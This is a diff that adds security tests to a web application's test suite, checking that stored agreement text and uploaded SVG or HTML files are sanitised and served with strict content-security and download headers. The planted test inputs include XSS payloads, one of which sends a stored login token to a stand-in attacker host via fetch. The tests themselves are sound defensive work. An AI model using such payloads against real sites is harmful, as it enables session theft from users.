@@ -55,6 +55,43 @@ describe.each(dialects())('site texts and release ($name)', (d) => {
     expect((await s.app.inject({ method: 'GET', url: '/site/agreement/constructor' })).statusCode).toBe(404);
   });
 
+  it('sanitises stored rich text and serves the agreement pages with a strict CSP and nosniff', async () => {
+    const planted = '<p onclick="steal()">条款</p><script>fetch("//evil/"+localStorage.token)</script><img src="x" onerror="steal()"><a href="javascript:steal()">链接</a><iframe src="//evil"></iframe>';
+    await s.db.updateTable('site_texts').set({ value: planted }).where('key', '=', 'privacy_agreement').execute();
+    const text = (await s.call('index/agreement')).data.privacy_agreement as string;
+    const page = await s.app.inject({ method: 'GET', url: '/site/agreement/privacy' });
+    for (const html of [text, page.body]) {
+      expect(html).toContain('<p>条款</p>');
+      expect(html).not.toMatch(/<script|onclick|onerror|javascript:|<iframe/i);
+    }
+    const csp = String(page.headers['content-security-policy']);
+    expect(csp).toContain("default-src 'none'");
+    expect(csp).not.toMatch(/script-src/);
+    expect(csp).toContain("frame-ancestors 'self'");
+    expect(page.headers['x-content-type-options']).toBe('nosniff');
+  });
+
+  it('serves stored files unsniffed and script-free; foreign SVGs and other files as downloads', async () => {
+    const dir = path.join(s.config.dataDir, 'uploads', 'avatars');
+    fs.mkdirSync(dir, { recursive: true });
+    fs.writeFileSync(path.join(dir, 'planted.svg'), '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(localStorage.token)</script></svg>');
+    fs.writeFileSync(path.join(dir, 'planted.html'), '<script>alert(1)</script>');
+    const cases = [
+      ['/uploads/avatars/planted.svg', true],
+      ['/uploads/avatars/planted.html', true],
+      ['/uploads/brand/logo.svg', false],
+      ['/uploads/avatars/demo-1.svg', false],
+    ] as const;
+    for (const [url, download] of cases) {
+      const res = await s.app.inject({ method: 'GET', url });
+      expect(res.statusCode, url).toBe(200);
+      expect(res.headers['x-content-type-options'], url).toBe('nosniff');
+      expect(String(res.headers['content-security-policy']), url).toMatch(/default-src 'none'.*sandbox/);
+      if (download) expect(String(res.headers['content-disposition']), url).toMatch(/^attachment/);
+      else expect(res.headers['content-disposition'], url).toBeUndefined();
+    }
+  });
+
   it('describes the release from the settings', async () => {
     expect((await s.call('index/version')).data).toEqual({ an: { version: '1.0.0', wget: '', method: 'false', des: '' } });
     const other = await makeServer(d, {
@@ -117,6 +154,8 @@ describe.each(dialects())('built client ($name)', (d) => {
     expect(res.statusCode).toBe(200);
     expect(res.body).toContain('<div id="app">');
     expect(res.headers['cache-control']).toBe('no-cache');
+    // Shown, not downloaded: the stored files' headers stay with the stored files.
+    expect(res.headers['content-disposition']).toBeUndefined();
   });
 
   it('keeps other files revalidated and missing uploads missing', async () => {
